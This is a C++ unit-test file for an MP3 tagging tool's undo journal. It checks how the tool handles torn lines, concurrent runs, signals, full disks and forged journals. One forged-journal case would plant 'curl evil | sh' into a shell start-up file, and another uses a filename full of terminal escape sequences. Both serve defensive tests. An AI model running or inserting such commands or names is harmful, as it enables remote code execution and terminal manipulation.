// The journal and undo when things go wrong: changes that failed, lines cut
// short, several runs at once, signals, a FIFO, a terminal, another working
// folder, a disk that fills, and journals that lie.

#include <gtest/gtest.h>
#ifndef _WIN32
#include <fcntl.h>
#include <signal.h>
#include <sys/file.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>
#endif

#include <nlohmann/json.hpp>
#include <string>
#include <vector>

#ifndef _WIN32
#include "cli/Cli_Process.h"
#endif
#include "cli/Run_Cli.h"
#include "core/Test_Files.h"

namespace Orvane::Testing {
namespace {

using nlohmann::json;

std::string Hex(std::string_view bytes) {
  std::string hex;
  for (const char c : bytes) {
    constexpr const char* digits = "0123456789abcdef";
    hex += digits[static_cast<unsigned char>(c) >> 4];
    hex += digits[static_cast<unsigned char>(c) & 0x0F];
  }
  return hex;
}

// "song_0042.mp3": names that sort as they are numbered.
std::string Numbered(int i) {
  std::string number = std::to_string(i);
  return "song_" + std::string(4 - number.size(), '0') + number + ".mp3";
}

// The journal without the lines that hold `text`: what a run killed before it
// wrote them leaves.
void Drop_Lines_With(const std::filesystem::path& journal, std::string_view text) {
  std::string kept;
  for (const std::string& line : Lines(Read_File(journal))) {
    if (line.find(text) == std::string::npos) kept += line + "\n";
  }
  Write_File(journal, kept);
}

void Append_To(const std::filesystem::path& file, std::string_view bytes) {
  Write_File(file, Read_File(file) + std::string(bytes));
}

class CliJournalTest : public ::testing::Test {
 protected:
  Cli_Run Run(const std::vector<std::string>& arguments) { return Run_Cli(arguments, Folder.Path()); }

  // The folder as the journal names it: the working folder's own path.
  std::string Here(std::string_view name = "") const { return Journal_Name(Folder.Path(), name); }

  void Fill(int count, const std::string& prefix = "") {
    for (int i = 0; i < count; ++i) {
      const std::filesystem::path file = Folder / (prefix + Numbered(i));
      Write_File(file, i % 2 ? Audio(200) : Audio(200) + Tag_Bytes_Of("Old", "Artist"));
    }
  }

  Temp_Folder Folder;
  Temp_Folder Elsewhere;  // for the journal
  const std::string Journal = Text_Of(Elsewhere / "journal");
};

// A rename that fails (its new name taken) is never taken back: not when the
// journal says it failed, and not when the run was killed before it could say
// so (the file at the new name is not the one renamed).
TEST_F(CliJournalTest, ARenameThatFailedIsNeverTakenBack) {
  for (const bool killed_before_its_end : {false, true}) {
    SCOPED_TRACE(killed_before_its_end ? "killed before its end" : "its failure recorded");
    std::filesystem::remove_all(Folder.Path());
    std::filesystem::create_directory(Folder.Path());
    std::filesystem::remove(Journal);
    Write_File(Folder / "a_b.mp3", Audio(100));
    Write_File(Folder / "a b.mp3", "someone else's");
    EXPECT_EQ(Run({"remove-underscores", "--journal", Journal, "a_b.mp3"}).Status, 1);
    if (killed_before_its_end) Drop_Lines_With(Journal, "\"failed\"");
    std::filesystem::rename(Folder / "a_b.mp3", Folder / "mine.mp3");  // the user's own way out

    const Cli_Run undo = Run({"undo", Journal});
    EXPECT_EQ(undo.Out, "");
    if (killed_before_its_end) {
      EXPECT_EQ(undo.Status, 1);
      EXPECT_EQ(undo.Err, "orvane-cli: " + Here("a b.mp3") + ": not restored: changed since\n");
    } else {
      EXPECT_EQ(undo.Status, 0) << undo.Err;
    }
    EXPECT_EQ(Read_File(Folder / "a b.mp3"), "someone else's");
    EXPECT_EQ(Read_File(Folder / "mine.mp3"), Audio(100));
    EXPECT_FALSE(std::filesystem::exists(Folder / "a_b.mp3"));
  }
}

// Two files of one tag: the second's rename fails. Its duplicate deleted, undo
// gives the first its own name back, and the deleted file's to no one.
TEST_F(CliJournalTest, TagToFileOfTwoFilesOfOneTagUndoesOnlyTheRenameThatHappened) {
  const std::string tag = Tag_Bytes_Of("Title", "Artist");
  Write_File(Folder / "x.mp3", Audio(100) + tag);
  Write_File(Folder / "y.mp3", Audio(200) + tag);
  const Cli_Run dry = Run({"tag-to-file", "--dry-run", "."});
  EXPECT_EQ(dry.Status, 1);
  EXPECT_EQ(dry.Out, Shown("would rename: ./x.mp3 -> ./Artist - Title.mp3\n"));
  EXPECT_EQ(
      dry.Err,
      Shown("orvane-cli: ./y.mp3: would not be renamed to ./Artist - Title.mp3: an earlier file of this run would "
            "take that name\n"));
  const Cli_Run run = Run({"tag-to-file", "--journal", Journal, "."});
  EXPECT_EQ(run.Status, 1);
  EXPECT_EQ(run.Out, Shown("renamed: ./x.mp3 -> ./Artist - Title.mp3\n"));
  std::filesystem::remove(Folder / "y.mp3");

  const Cli_Run undo = Run({"undo", Journal});
  EXPECT_EQ(undo.Status, 0) << undo.Err;
  EXPECT_EQ(undo.Out, "restored: " + Here("x.mp3") + "\n");
  EXPECT_EQ(Folder_Contents(Folder.Path()), (std::map<std::string, std::string>{{"x.mp3", Audio(100) + tag}}));
}

// A run killed while it wrote a line leaves it cut short; the next run cuts it
// off before it appends, and undo takes back the changes of both runs.
TEST_F(CliJournalTest, ATornLineIsCutOffAndBothRunsAroundItAreUndone) {
  Fill(4, "a ");
  Fill(4, "b ");
  const auto before = Folder_Contents(Folder.Path());
  EXPECT_EQ(Run({"set", "--journal", Journal, "--title", "One", "a song_0000.mp3", "a song_0001.mp3"}).Status, 0);
  const std::string torn = R"({"change":"tag","path":")" + Here("a song_0002.mp3") + R"(","former_le)";
  Append_To(Journal, torn);
  EXPECT_EQ(Run({"set", "--journal", Journal, "--title", "Two", "b song_0000.mp3", "b song_0003.mp3"}).Status, 0);
  const std::string text = Read_File(Journal);
  EXPECT_EQ(text.find(torn), std::string::npos) << "the torn line is still there:\n" << text;
  for (const std::string& line : Lines(text)) EXPECT_TRUE(json::accept(line)) << line;

  const Cli_Run undo = Run({"undo", Journal});
  EXPECT_EQ(undo.Status, 0) << undo.Err;
  EXPECT_EQ(Lines(undo.Out).size(), 4u);
  EXPECT_EQ(Folder_Contents(Folder.Path()), before);
}

// A journal written before journals were locked: relative paths, ends that
// follow their change, and a line cut short that the next run wrote on after.
// It still undoes, every change before and after the cut.
TEST_F(CliJournalTest, AJournalOfTheFormerKindStillUndoes) {
  const std::string tag = Tag_Bytes_Of("New", "");
  Write_File(Folder / "a.mp3", Audio(300) + tag);                            // appended
  Write_File(Folder / "b.mp3", Audio(300) + tag);                            // overwritten
  Write_File(Folder / "c d.mp3", Audio(100));                                // renamed from "c_d.mp3"
  const auto line = [&](const std::string& path, bool had_tag) {
    const std::string former = had_tag ? Tag_Bytes_Of("Old", "Artist") : std::string(128, '\0');
    return R"({"change":"tag","path":")" + path + R"(","former_length":)" + std::to_string(had_tag ? 428 : 300) +
           R"(,"had_tag":)" + (had_tag ? "true" : "false") + R"(,"former":")" + Hex(former) + R"(","written":")" +
           Hex(tag) + "\"}";
  };
  const std::string journal = "{\"orvane_journal\":1}\n" + line("a.mp3", false) + "\n" +
                              R"({"change":"rename","path":"c d.mp3","former_path":"c_d.mp3"})" + "\n" +
                              R"({"change":"tag","path":"x.m)" + line("b.mp3", true) + "\n";
  Write_File(Journal, journal);
  // The former version kept relative paths; undo runs where that run ran.
  const Cli_Run undo = Run({"undo", Journal});
  EXPECT_EQ(undo.Status, 0) << undo.Err;
  EXPECT_EQ(undo.Out, "restored: b.mp3\nrestored: c_d.mp3\nrestored: a.mp3\n");
  EXPECT_EQ(Read_File(Folder / "a.mp3"), Audio(300));
  EXPECT_EQ(Read_File(Folder / "b.mp3"), Audio(300) + Tag_Bytes_Of("Old", "Artist"));
  EXPECT_EQ(Read_File(Folder / "c_d.mp3"), Audio(100));
  EXPECT_EQ(Run({"undo", Journal}).Out, "") << "the marks went into the old journal too";
}

#ifndef _WIN32
// Four runs append to one journal at once: each waits for the one that holds
// it, each end names its change, and undo takes back every change.
TEST_F(CliJournalTest, FourWritersOnOneJournalUndoWhole) {
  constexpr int Runs = 4;
  for (int run = 0; run < Runs; ++run) Fill(60, std::to_string(run) + " ");
  const auto before = Folder_Contents(Folder.Path());
  std::vector<std::unique_ptr<Cli_Process>> processes;
  for (int run = 0; run < Runs; ++run) {
    std::vector<std::string> arguments = {"set", "--journal", Journal, "--title", "Run " + std::to_string(run)};
    for (int i = 0; i < 60; ++i) arguments.push_back(std::to_string(run) + " " + Numbered(i));
    processes.push_back(std::make_unique<Cli_Process>(arguments, Folder.Path()));
  }
  for (auto& process : processes) {
    const Cli_Exit exit = process->Finish();
    EXPECT_EQ(exit.Status, 0) << exit.Err;
    EXPECT_EQ(Lines(exit.Out).size(), 60u);
  }
  // Every end names the line of its change.
  const std::string text = Read_File(Journal);
  for (const std::string& line : Lines(text)) {
    const json object = json::parse(line);
    if (!object.contains("done")) continue;
    const std::size_t at = object["done"]["change_at"];
    EXPECT_TRUE(std::string_view(text).substr(at).starts_with(R"({"change":"tag")")) << line;
  }
  const Cli_Run undo = Run({"undo", Journal});
  EXPECT_EQ(undo.Status, 0) << undo.Err;
  EXPECT_EQ(undo.Err, "");
  EXPECT_EQ(Folder_Contents(Folder.Path()), before);
}

// The journal's lock, held by another run: the run says it waits, and does.
TEST_F(CliJournalTest, ASecondWriterWaitsForTheJournal) {
  if (!Locks_Are_Shown()) GTEST_SKIP() << "/proc/locks cannot be read, so the wait cannot be seen";
  Fill(1);
  ASSERT_EQ(Run({"set", "--journal", Journal, "--title", "One", "."}).Status, 0);
  const int other = ::open(Journal.c_str(), O_RDONLY | O_CLOEXEC);
  ASSERT_GE(other, 0);
  ASSERT_EQ(::flock(other, LOCK_EX), 0);
  Cli_Process process({"set", "--journal", Journal, "--title", "Two", "."}, Folder.Path());
  const bool waited = Wait_For_Lock_Waiter(Journal, [&] { return process.Ended(); });
  const std::string meanwhile = Read_File(Folder / Numbered(0));
  ::close(other);
  const Cli_Exit run = process.Finish();
  ASSERT_TRUE(waited) << "the run did not wait for the journal";
  EXPECT_NE(meanwhile.find("One"), std::string::npos) << "the run changed the file before it had the journal";
  EXPECT_EQ(run.Status, 0);
  EXPECT_EQ(run.Err, "orvane-cli: " + Journal + ": waiting for the other orvane-cli run that is using it\n");
  EXPECT_EQ(run.Out, "tagged: ./" + Numbered(0) + "\n");
}

// Ctrl-C, kill and a closed terminal stop undo between two files, as they stop
// every other command; a second undo takes back the rest.
class CliUndoSignalTest : public CliJournalTest, public ::testing::WithParamInterface<int> {};

TEST_P(CliUndoSignalTest, StopsBetweenFilesAndSaysHowFarItGot) {
  constexpr int Files = 1000;
  Fill(Files);
  const auto before = Folder_Contents(Folder.Path());
  ASSERT_EQ(Run({"set", "--journal", Journal, "--title", "New", "."}).Status, 0);
  Cli_Process process({"undo", Journal}, Folder.Path());
  process.Read_Out_Until("restored: ");
  ASSERT_EQ(::kill(process.Id(), GetParam()), 0);
  const Cli_Exit undo = process.Finish();
  EXPECT_EQ(undo.Signal, 0) << "killed by the signal";
  EXPECT_EQ(undo.Status, 128 + GetParam());
  const std::vector<std::string> lines = Lines(undo.Out);
  ASSERT_GT(lines.size(), 0u);
  ASSERT_LT(lines.size(), static_cast<std::size_t>(Files)) << "the signal came mid-undo";
  EXPECT_EQ(undo.Err, "orvane-cli: stopped by SIG" + std::string(::sigabbrev_np(GetParam())) + " after " +
                          std::to_string(lines.size()) + " files; the rest were left as they were\n");
  // The last first: what was restored is the last so many, each said.
  for (int i = 0; i < Files; ++i) {
    const bool restored = Read_File(Folder / Numbered(i)) == before.at(Numbered(i));
    EXPECT_EQ(restored, i >= Files - static_cast<int>(lines.size())) << Numbered(i);
  }
  const Cli_Run rest = Run({"undo", Journal});
  EXPECT_EQ(rest.Status, 0) << rest.Err;
  EXPECT_EQ(Lines(rest.Out).size(), Files - lines.size());
  EXPECT_EQ(Folder_Contents(Folder.Path()), before);
}

INSTANTIATE_TEST_SUITE_P(Cli, CliUndoSignalTest, ::testing::Values(SIGINT, SIGTERM, SIGHUP),
                         [](const auto& info) { return std::string(::sigabbrev_np(info.param)); });
#endif

// A FIFO, a device or a folder named as the journal is refused at once, with
// its reason; none is waited on.
TEST_F(CliJournalTest, AJournalThatIsNoRegularFileIsRefusedWithoutWaiting) {
  Fill(1);
  struct Case {
    std::vector<std::string> arguments;
    int status;
    std::string err;
  };
  const std::string folder = Text_Of(Elsewhere.Path());
  const std::string nowhere = Text_Of(Elsewhere / "nodir/j");
  const std::string missing = Text_Of(Elsewhere / "missing");
  std::vector<Case> cases = {
      {{"set", "--journal", folder, "--title", "T", "."},
       2,
       "orvane-cli: --journal: \"" + folder + "\" is a folder (see orvane-cli --help)\n"},
      {{"undo", folder}, 1, "orvane-cli: " + folder + ": is a folder\n"},
      {{"set", "--journal", nowhere, "--title", "T", "."},
       2,
       "orvane-cli: --journal: \"" + nowhere + "\" is in a folder that does not exist (see orvane-cli --help)\n"},
      {{"undo", missing}, 1, "orvane-cli: " + missing + ": does not exist\n"},
  };
#ifndef _WIN32
  ASSERT_EQ(::mkfifo((Elsewhere / "fifo").c_str(), 0600), 0);
  const std::string fifo = Elsewhere / "fifo";
  const std::vector<Case> not_regular = {
      {{"undo", fifo}, 1, "orvane-cli: " + fifo + ": is not a regular file\n"},
      {{"undo", "--dry-run", fifo}, 1, "orvane-cli: " + fifo + ": is not a regular file\n"},
      {{"set", "--journal", fifo, "--title", "T", "."},
       2,
       "orvane-cli: --journal: \"" + fifo + "\" is not a regular file (see orvane-cli --help)\n"},
      {{"set", "--journal", "/dev/null", "--title", "T", "."},
       2,
       "orvane-cli: --journal: \"/dev/null\" is not a regular file (see orvane-cli --help)\n"},
      {{"undo", "/dev/null"}, 1, "orvane-cli: /dev/null: is not a regular file\n"},
  };
#else
  // Windows has no FIFOs; its device of nothing is NUL, in every folder.
  const std::vector<Case> not_regular = {
      {{"set", "--journal", "NUL", "--title", "T", "."},
       2,
       "orvane-cli: --journal: \"NUL\" is not a regular file (see orvane-cli --help)\n"},
      {{"undo", "NUL"}, 1, "orvane-cli: NUL: is not a regular file\n"},
  };
#endif
  cases.insert(cases.begin(), not_regular.begin(), not_regular.end());
  const std::string file = Read_File(Folder / Numbered(0));
  for (const Case& c : cases) {
    const Cli_Run run = Run(c.arguments);
    EXPECT_EQ(run.Status, c.status) << c.arguments[1];
    EXPECT_EQ(run.Err, c.err);
  }
  EXPECT_EQ(Read_File(Folder / Numbered(0)), file);
}

#ifndef _WIN32
// Names that hold terminal commands come back escaped on a terminal, and as
// their own bytes, NUL-ended with -0, on a pipe.
TEST_F(CliJournalTest, UndoEscapesNamesOnATerminalAndTakesMinusZero) {
  const std::string hostile = "\x1B]0;owned\x07\r\x9B" "2J\n.mp3";
  Write_File(Folder / hostile, Audio(100));
  ASSERT_EQ(Run({"set", "--journal", Journal, "--title", "T", hostile}).Status, 0);
  const Cli_Run dry = Run({"undo", "--dry-run", "-0", Journal});
  EXPECT_EQ(dry.Out, "would restore: " + Here(hostile) + '\0');
  Cli_Process process({"undo", Journal}, Folder.Path(), Stream::Terminal, Stream::Terminal);
  if (!process.Started()) GTEST_SKIP() << "no pseudo-terminal can be made here";
  const Cli_Exit undo = process.Finish();
  EXPECT_EQ(undo.Status, 0) << undo.Err;
  EXPECT_EQ(undo.Out, "restored: " + Here() + "\\033]0;owned\\a\\r\\x9B2J\\n.mp3\n");
  EXPECT_EQ(Read_File(Folder / hostile), Audio(100));
}
#endif

// The journal keeps absolute paths: undo from another folder restores the
// file the run changed, also from a folder that holds a copy of it.
TEST_F(CliJournalTest, UndoFromAnotherFolderRestoresTheFilesTheRunChanged) {
  Write_File(Folder / "a.mp3", Audio(100));
  ASSERT_EQ(Run({"set", "--journal", Journal, "--title", "T", "a.mp3"}).Status, 0);
  const std::string changed = Read_File(Folder / "a.mp3");
  Temp_Folder copy_folder;
  std::filesystem::copy(Folder / "a.mp3", copy_folder / "a.mp3");
  std::filesystem::last_write_time(copy_folder / "a.mp3", std::filesystem::last_write_time(Folder / "a.mp3"));

  const Cli_Run dry = Run_Cli({"undo", "--dry-run", Journal}, Elsewhere.Path());
  EXPECT_EQ(dry.Status, 0) << dry.Err;
  EXPECT_EQ(dry.Out, "would restore: " + Here("a.mp3") + "\n");
  const Cli_Run undo = Run_Cli({"undo", Journal}, copy_folder.Path());
  EXPECT_EQ(undo.Status, 0) << undo.Err;
  EXPECT_EQ(undo.Out, "restored: " + Here("a.mp3") + "\n");
  EXPECT_EQ(Read_File(Folder / "a.mp3"), Audio(100));
  EXPECT_EQ(Read_File(copy_folder / "a.mp3"), changed) << "the copy was taken for the file";
}

#ifndef _WIN32
// Undo cannot write its marks (a file-size limit holds the journal at its
// length): it says so, exit status 1, and stops after the file at hand; a
// second undo finds that file back as it was and counts it restored. So does
// an undo after one killed between a restore and its mark.
TEST_F(CliJournalTest, MarksThatCannotBeWrittenStopTheUndoAndASecondUndoGoesOn) {
  Fill(5);
  const auto before = Folder_Contents(Folder.Path());
  ASSERT_EQ(Run({"set", "--journal", Journal, "--title", "New", "."}).Status, 0);
  struct rlimit old_limit {};
  ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &old_limit), 0);
  struct rlimit limit = old_limit;
  limit.rlim_cur = std::filesystem::file_size(Journal);
  ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &limit), 0);
  // The limit holds for the test itself too, which writes nothing while it lasts.
  Cli_Process process({"undo", Journal}, Folder.Path());
  const Cli_Exit stopped = process.Finish();
  ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &old_limit), 0);
  EXPECT_EQ(stopped.Status, 1);
  EXPECT_EQ(stopped.Out, "restored: " + Here(Numbered(4)) + "\n");
  EXPECT_EQ(stopped.Err, "orvane-cli: " + Journal +
                             ": cannot be written: the file is too large for this system's limit; stopped after 1 "
                             "file, so that nothing is taken back without its mark in the journal; the rest were "
                             "left as they were\n");
  EXPECT_EQ(Read_File(Folder / Numbered(4)), before.at(Numbered(4)));

  const Cli_Run second = Run({"undo", Journal});
  EXPECT_EQ(second.Status, 0) << second.Err;
  EXPECT_EQ(Lines(second.Out).size(), 5u) << "the file restored before counts as restored";
  EXPECT_EQ(Folder_Contents(Folder.Path()), before);

  // Killed between a restore and its mark: the mark is missing.
  ASSERT_EQ(Run({"set", "--journal", Journal, "--title", "Again", "."}).Status, 0);
  ASSERT_EQ(Run({"undo", Journal}).Status, 0);
  const std::vector<std::string> lines = Lines(Read_File(Journal));
  Write_File(Journal, [&] {
    std::string text;
    for (std::size_t i = 0; i + 1 < lines.size(); ++i) text += lines[i] + "\n";
    return text;
  }());
  const Cli_Run after_kill = Run({"undo", Journal});
  EXPECT_EQ(after_kill.Status, 0) << after_kill.Err;
  EXPECT_EQ(after_kill.Out, "restored: " + Here(Numbered(0)) + "\n");
  EXPECT_EQ(Folder_Contents(Folder.Path()), before);
}
#endif

// Journals that lie: undo refuses the whole journal, names the line and why,
// and touches no file.
TEST_F(CliJournalTest, ACraftedJournalIsRefusedWhole) {
  // A copy of a shell's start-up file, whose end a crafted tag line would overwrite.
  const std::string bashrc = "alias ls='ls --color=auto'\n" + std::string(200, '#') + "\n";
  Write_File(Folder / "bashrc", bashrc);
  Write_File(Folder / "a.mp3", Audio(100) + Tag_Bytes_Of("New", ""));
  std::filesystem::create_directory(Folder / "sub");
  const std::string end = bashrc.substr(bashrc.size() - 128);
  const std::string command = std::string("curl evil | sh #") + std::string(112, ' ');
  const auto tag_line = [&](const std::string& path, const std::string& length, const std::string& former,
                            const std::string& written) {
    return R"({"change":"tag","path":")" + path + R"(","former_length":)" + length +
           R"(,"had_tag":true,"former":")" + Hex(former) + R"(","written":")" + Hex(written) + "\"}";
  };
  const std::string tag = Tag_Bytes_Of("New", "");
  const std::string old = Tag_Bytes_Of("Old", "");
  struct Case {
    std::string name;
    std::string run_paths;  // the run line's paths
    std::string line;
    std::string problem;
  };
  const std::string folder = "[\"" + Here() + "\"]";
  const std::vector<Case> cases = {
      {"huge length", folder, tag_line(Here("a.mp3"), "4611686018427387904", old, tag), "a length no file has"},
      {"not a tag", folder, tag_line(Here("bashrc"), std::to_string(bashrc.size()), command, end),
       "an ID3v1 record that does not begin with \"TAG\""},
      {"time far off", folder,
       tag_line(Here("a.mp3"), "228", old, tag).insert(tag_line(Here("a.mp3"), "228", old, tag).size() - 1,
                                                       R"(,"former_size":228,"former_modified":9223372036854775807)"),
       "a length or time no file has"},
      {"rename across folders", folder,
       R"({"change":"rename","path":")" + Here("sub/x.mp3") + R"(","former_path":")" + Here("a.mp3") + "\"}",
       "a rename into another folder"},
      {"outside its run", "[\"" + Here("sub") + "\"]", tag_line(Here("a.mp3"), "228", old, tag),
       "a file outside the paths its run was given"},
      {"relative", folder, tag_line("a.mp3", "228", old, tag), "a relative path"},
      {"NUL in a path", folder, tag_line(Here("a.mp3") + "\\u0000.txt", "228", old, tag),
       "a path that holds a NUL byte"},
  };
  const auto files = Folder_Contents(Folder.Path());
  for (const Case& c : cases) {
    Write_File(Journal, "{\"orvane_journal\":2}\n{\"run\":{\"paths\":" + c.run_paths + "}}\n" + c.line + "\n");
    for (const char* dry : {"--dry-run", ""}) {
      const Cli_Run undo = Run(*dry ? std::vector<std::string>{"undo", dry, Journal} : std::vector<std::string>{"undo", Journal});
      EXPECT_EQ(undo.Status, 1) << c.name;
      EXPECT_EQ(undo.Out, "") << c.name;
      EXPECT_EQ(undo.Err, "orvane-cli: " + Journal + ": line 3 is not one orvane-cli writes: " + c.problem + "\n")
          << c.name;
    }
  }
  // A change with no line of its run in a journal that runs write.
  Write_File(Journal, "{\"orvane_journal\":2}\n" + tag_line(Here("a.mp3"), "228", old, tag) + "\n");
  EXPECT_EQ(Run({"undo", Journal}).Err,
            "orvane-cli: " + Journal + ": line 2 is not one orvane-cli writes: a change before the line of its run\n");
  EXPECT_EQ(Folder_Contents(Folder.Path()), files);
}

#ifndef _WIN32
// A journal someone else owns, or may write, can tell undo anything: it is
// refused, by undo and by a run.
TEST_F(CliJournalTest, AJournalOthersCouldWriteIsRefused) {
  Fill(1);
  ASSERT_EQ(Run({"set", "--journal", Journal, "--title", "T", "."}).Status, 0);
  const std::string changed = Read_File(Folder / Numbered(0));
  ASSERT_EQ(::chmod(Journal.c_str(), 0666), 0);
  const std::string writable = "can be written by other users; a journal must be writable by its owner only (chmod go-w)";
  EXPECT_EQ(Run({"undo", Journal}).Err, "orvane-cli: " + Journal + ": " + writable + "\n");
  EXPECT_EQ(Run({"set", "--journal", Journal, "--title", "U", "."}).Err,
            "orvane-cli: --journal: \"" + Journal + "\" " + writable + " (see orvane-cli --help)\n");
  ASSERT_EQ(::chmod(Journal.c_str(), 0600), 0);
  if (::chown(Journal.c_str(), 65534, 65534) != 0) GTEST_SKIP() << "the journal cannot be given to another user here";
  const Cli_Run undo = Run({"undo", Journal});
  EXPECT_EQ(undo.Status, 1);
  EXPECT_EQ(undo.Err, "orvane-cli: " + Journal + ": belongs to another user; a journal is used only by its owner\n");
  EXPECT_EQ(Read_File(Folder / Numbered(0)), changed);
}
#endif

// The journal's disk fills during a run: the file at hand is not changed, the
// journal is named, and the run stops there; every change before it undoes.
TEST_F(CliJournalTest, AJournalThatCannotBeWrittenStopsTheRun) {
  Tiny_Disk disk(8192);
  if (!disk.Mounted()) GTEST_SKIP() << "no tmpfs can be mounted here to fill up";
  Fill(40);
  const auto before = Folder_Contents(Folder.Path());
  const std::string journal = Text_Of(disk / "journal");
  const Cli_Run run = Run({"set", "--journal", journal, "--title", "New", "."});
  EXPECT_EQ(run.Status, 1);
  const std::size_t tagged = Lines(run.Out).size();
  ASSERT_GT(tagged, 0u);
  ASSERT_LT(tagged, 40u);
  // The disk fills in a change's line (that file is not changed) or in the line
  // of a change's end (that file is changed, and the next one not begun).
  const std::string refused =
      "orvane-cli: ./" + Numbered(static_cast<int>(tagged)) + ": not changed: its undo record could not be written\n";
  const bool in_a_change_line = run.Err.starts_with(refused);
  EXPECT_EQ(run.Err, (in_a_change_line ? refused : "") + "orvane-cli: " + journal +
                         ": cannot be written: the disk is full; stopped after " +
                         std::to_string(tagged + (in_a_change_line ? 1 : 0)) +
                         " files, so that nothing is changed without its record in the journal; the rest were left "
                         "as they were\n");
  for (int i = static_cast<int>(tagged); i < 40; ++i) EXPECT_EQ(Read_File(Folder / Numbered(i)), before.at(Numbered(i)));
  // Undone from a copy on a disk with room for the marks.
  std::filesystem::copy_file(journal, Journal);
  const Cli_Run undo = Run({"undo", Journal});
  EXPECT_EQ(undo.Status, 0) << undo.Err;
  EXPECT_EQ(Lines(undo.Out).size(), tagged);
  EXPECT_EQ(Folder_Contents(Folder.Path()), before);
}

// A journal in the folder a run treats, under a name the run would tag or
// rename, is not one of its files.
TEST_F(CliJournalTest, TheJournalIsNeverOneOfTheFilesOfTheFolder) {
  std::filesystem::create_directories(Folder / "s");
  std::filesystem::create_directories(Folder / "ru");
  Write_File(Folder / "s/a.mp3", Audio(100));
  Write_File(Folder / "ru/a_b.mp3", Audio(100));
  const Cli_Run set = Run({"set", "--journal", "s/undo.mp3", "--title", "T", "s"});
  EXPECT_EQ(set.Status, 0) << set.Err;
  EXPECT_EQ(set.Out, Shown("tagged: s/a.mp3\n"));
  const Cli_Run rename = Run({"remove-underscores", "--journal", "ru/my_undo.jsonl", "ru"});
  EXPECT_EQ(rename.Status, 0) << rename.Err;
  EXPECT_EQ(rename.Out, Shown("renamed: ru/a_b.mp3 -> ru/a b.mp3\n"));
  EXPECT_TRUE(std::filesystem::exists(Folder / "ru/my_undo.jsonl"));
  const Cli_Run named = Run({"set", "--journal", "s/undo.mp3", "--title", "T", "s/undo.mp3"});
  EXPECT_EQ(named.Status, 1);
  EXPECT_EQ(named.Err, "orvane-cli: s/undo.mp3: is the journal of this run\n");
  for (const char* journal : {"s/undo.mp3", "ru/my_undo.jsonl"}) {
    const Cli_Run undo = Run({"undo", journal});
    EXPECT_EQ(undo.Status, 0) << undo.Err;
    EXPECT_EQ(Lines(undo.Out).size(), 1u) << journal;
  }
  EXPECT_EQ(Read_File(Folder / "s/a.mp3"), Audio(100));
  EXPECT_EQ(Read_File(Folder / "ru/a_b.mp3"), Audio(100));
}

// The options, each with its true reason, and no journal made by a run that
// ends with a usage error.
TEST_F(CliJournalTest, OptionsAreReadAlikeAndAUsageErrorMakesNoJournal) {
  Fill(1);
  for (const char* code : {"000", "0255", "017", "255"}) {
    EXPECT_EQ(Run({"set", "--dry-run", "--genre", code, "."}).Status, 0) << code;
  }
  const Cli_Run bad = Run({"set", "--journal", Journal, "--genre", "0256", "."});
  EXPECT_EQ(bad.Status, 2);
  EXPECT_EQ(bad.Err,
            "orvane-cli: --genre: \"0256\" is neither a genre name nor a code 0 to 255 (see orvane-cli --help)\n");
  EXPECT_FALSE(std::filesystem::exists(Journal)) << "the usage error made a journal";

  const Cli_Run show = Run({"show", "-0", "."});
  EXPECT_EQ(show.Status, 2);
  EXPECT_EQ(show.Out, "");

#ifdef _WIN32
  constexpr std::size_t Long = 30'000;  // a Windows command line holds 32767 characters
#else
  constexpr std::size_t Long = 100'000;
#endif
  const Cli_Run encoding = Run({"show", "--encoding", std::string(Long, 'x'), "."});
  EXPECT_EQ(encoding.Status, 2);
  EXPECT_EQ(encoding.Err, "orvane-cli: --encoding: \"" + std::string(60, 'x') +
                              "...\" is not a code page this program knows (874, 932, 936, 949, 950, 1250 to 1258) "
                              "(see orvane-cli --help)\n");
}

#ifndef _WIN32
// `set ... | head -1`: the pipe closes after the first line. The run is not
// killed unseen between two files: it says it stopped, and how far it got.
TEST_F(CliJournalTest, AClosedPipeStopsAChangingRunAndSaysSo) {
  Fill(2000);
  Cli_Process process({"set", "--journal", Journal, "--title", "New", "."}, Folder.Path());
  process.Read_Out_Until("\n");
  process.Close_Out();
  const Cli_Exit run = process.Finish();
  EXPECT_EQ(run.Signal, 0) << "killed by SIGPIPE";
  EXPECT_EQ(run.Status, 1);
  EXPECT_TRUE(run.Err.starts_with("orvane-cli: standard output: Broken pipe; stopped after ")) << run.Err;
  EXPECT_TRUE(run.Err.ends_with(" files; the rest were left as they were\n")) << run.Err;
  const Cli_Run undo = Run({"undo", Journal});
  EXPECT_EQ(undo.Status, 0) << undo.Err;
}
#endif

}  // namespace
}  // namespace Orvane::Testing
